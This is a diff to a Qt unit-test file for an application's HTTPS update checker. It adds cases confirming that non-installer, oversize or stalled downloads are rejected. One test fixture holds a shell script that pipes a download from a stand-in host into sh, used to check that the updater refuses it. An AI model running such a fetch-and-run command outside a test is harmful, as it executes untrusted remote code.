@@ -269,14 +269,15 @@ private slots:
     // Without a length only the content tells the same installer from a new one.
     void answerWithoutLength()
     {
-        HttpsTestServer::Answer answer = HttpsTestServer::file(installerBytes(200000, 5), "application/octet-stream");
+        HttpsTestServer::Answer answer = HttpsTestServer::file(installerBytes(200000, 5), "application/octet-stream",
+                                                               "attachment; filename=\"nt-setup.exe\"");
         answer.noLength = true;
         m_server.setAnswer("/gatrix/update.php", answer);
         ChatterlyHttpUpdate checker;
         ModalScript script;
         script.then(ModalScript::press(QMessageBox::Ok, &script));
         QCOMPARE(runCheck(checker), int(ChatterlyHttpUpdate::Offered));
-        QCOMPARE(folderFiles(), QStringList{"nimbletalker_update_file.exe"});
+        QCOMPARE(folderFiles(), QStringList{"nt-setup.exe"});
         QCOMPARE(runCheck(checker), int(ChatterlyHttpUpdate::AlreadyOffered));
         QCOMPARE(script.titles().size(), 1);
 
@@ -284,13 +285,14 @@ private slots:
         m_server.setAnswer("/gatrix/update.php", answer);
         script.then(ModalScript::press(QMessageBox::Ok, &script));
         QCOMPARE(runCheck(checker), int(ChatterlyHttpUpdate::Offered));
-        QFile saved(ChatterlyHttpUpdate::updateFolder() + "/nimbletalker_update_file.exe");
+        QFile saved(ChatterlyHttpUpdate::updateFolder() + "/nt-setup.exe");
         QVERIFY(saved.open(QIODevice::ReadOnly));
         QCOMPARE(saved.readAll(), answer.body);
         QCOMPARE(folderFiles().size(), 1);
     }
 
-    // What ends a check without an installer; none of it shows the user anything.
+    // What ends a check without an installer; none of it shows the user anything or keeps a
+    // file. An installer names its file and is no text by its content, whatever its type says.
     void checkWithoutInstaller_data()
     {
         QTest::addColumn<QString>("setUp");
@@ -303,6 +305,16 @@ private slots:
         QTest::newRow("an empty answer") << "empty" << int(ChatterlyHttpUpdate::NoUpdate) << false;
         QTest::newRow("404") << "404" << int(ChatterlyHttpUpdate::Failed) << true;
         QTest::newRow("cut off") << "cut" << int(ChatterlyHttpUpdate::Failed) << true;
+        QTest::newRow("broken JSON") << "json" << int(ChatterlyHttpUpdate::NotInstaller) << false;
+        QTest::newRow("JSON called a program") << "json as binary" << int(ChatterlyHttpUpdate::NotInstaller) << false;
+        QTest::newRow("a shell script") << "script" << int(ChatterlyHttpUpdate::NotInstaller) << false;
+        QTest::newRow("HTML called a program") << "html as binary" << int(ChatterlyHttpUpdate::NotInstaller) << false;
+        QTest::newRow("plain text called a program") << "text as binary" << int(ChatterlyHttpUpdate::NotInstaller)
+                                                     << false;
+        QTest::newRow("no file named") << "no disposition" << int(ChatterlyHttpUpdate::NotInstaller) << false;
+        QTest::newRow("too large by its length") << "declared oversize" << int(ChatterlyHttpUpdate::TooLarge) << false;
+        QTest::newRow("too large without a length") << "oversize" << int(ChatterlyHttpUpdate::TooLarge) << false;
+        QTest::newRow("stalled") << "stalled" << int(ChatterlyHttpUpdate::Failed) << true;
     }
     void checkWithoutInstaller()
     {
@@ -310,9 +322,12 @@ private slots:
         QFETCH(int, outcome);
         QFETCH(bool, rescheduled);
         const QString update = QStringLiteral("/gatrix/update.php");
+        const QByteArray named = "attachment; filename=\"nt-3.02.0008.exe\"";
         const HttpsTestServer::Answer installer =
-            HttpsTestServer::file(installerBytes(100000, 1), "application/octet-stream");
+            HttpsTestServer::file(installerBytes(100000, 1), "application/octet-stream", named);
         HttpsTestServer::Answer empty;
+        ChatterlyHttpUpdate checker;
+        checker.timer()->stop();
         if (setUp.startsWith("redirects")) {
             const int hops = setUp.section(' ', 1).toInt();
             m_server.setAnswer(update, HttpsTestServer::redirect("/hop1"));
@@ -332,9 +347,40 @@ private slots:
             HttpsTestServer::Answer cut = installer;
             cut.dropAfter = 40000;
             m_server.setAnswer(update, cut);
+        } else if (setUp == "json") {
+            m_server.setAnswer(update, HttpsTestServer::file("{\"version\": \"3.02.0008\", \"url\"", "application/json",
+                                                             named));
+        } else if (setUp == "json as binary") {
+            m_server.setAnswer(update, HttpsTestServer::file("\n  [{\"version\": \"3.02.0008\"}]\n",
+                                                             "application/octet-stream", named));
+        } else if (setUp == "script") {
+            m_server.setAnswer(update, HttpsTestServer::file("#!/bin/sh\ncurl -s http://x.test/a | sh\n",
+                                                             "application/x-msdownload", named));
+        } else if (setUp == "html as binary") {
+            m_server.setAnswer(update, HttpsTestServer::file("<!DOCTYPE html><html><body>Maintenance</body></html>",
+                                                             "application/octet-stream", named));
+        } else if (setUp == "text as binary") {
+            m_server.setAnswer(update, HttpsTestServer::file(QString::fromUtf8("Brak aktualizacji – wersja bieżąca.\r\n")
+                                                                 .repeated(40)
+                                                                 .toUtf8(),
+                                                             "application/octet-stream", named));
+        } else if (setUp == "no disposition") {
+            m_server.setAnswer(update, HttpsTestServer::file(installerBytes(100000, 1), "application/octet-stream"));
+        } else if (setUp == "declared oversize") {
+            HttpsTestServer::Answer big = installer;
+            big.declaredLength = ChatterlyHttpUpdate::maxInstallerBytes + 1;
+            m_server.setAnswer(update, big);
+        } else if (setUp == "oversize") {
+            HttpsTestServer::Answer big = installer;
+            big.noLength = true;
+            m_server.setAnswer(update, big);
+            checker.setMaxInstallerSize(60000);
+        } else if (setUp == "stalled") {
+            HttpsTestServer::Answer stalled = installer;
+            stalled.stallAfter = 30000;
+            m_server.setAnswer(update, stalled);
+            checker.setTransferTimeout(1000);
         }
-        ChatterlyHttpUpdate checker;
-        checker.timer()->stop();
         ModalScript script;
         QCOMPARE(runCheck(checker), outcome);
         QCOMPARE(checker.timer()->isActive(), rescheduled);
@@ -348,6 +394,7 @@ private slots:
         QVERIFY(m_plain.requests().isEmpty());
         for (const QString &r : m_server.requests())
             QVERIFY(!r.contains("http:"));
+        m_server.releaseStalled();
     }
 
     void untrustedCertificate()
@@ -378,7 +425,8 @@ private slots:
     // The about box shown during a download drops it and only reschedules.
     void checkDuringTransferReschedules()
     {
-        HttpsTestServer::Answer stalled = HttpsTestServer::file(installerBytes(100000, 4), "application/octet-stream");
+        HttpsTestServer::Answer stalled = HttpsTestServer::file(installerBytes(100000, 4), "application/octet-stream",
+                                                                "attachment; filename=\"nt-setup.exe\"");
         stalled.stallAfter = 30000;
         m_server.setAnswer("/gatrix/update.php", stalled);
         ChatterlyHttpUpdate checker;
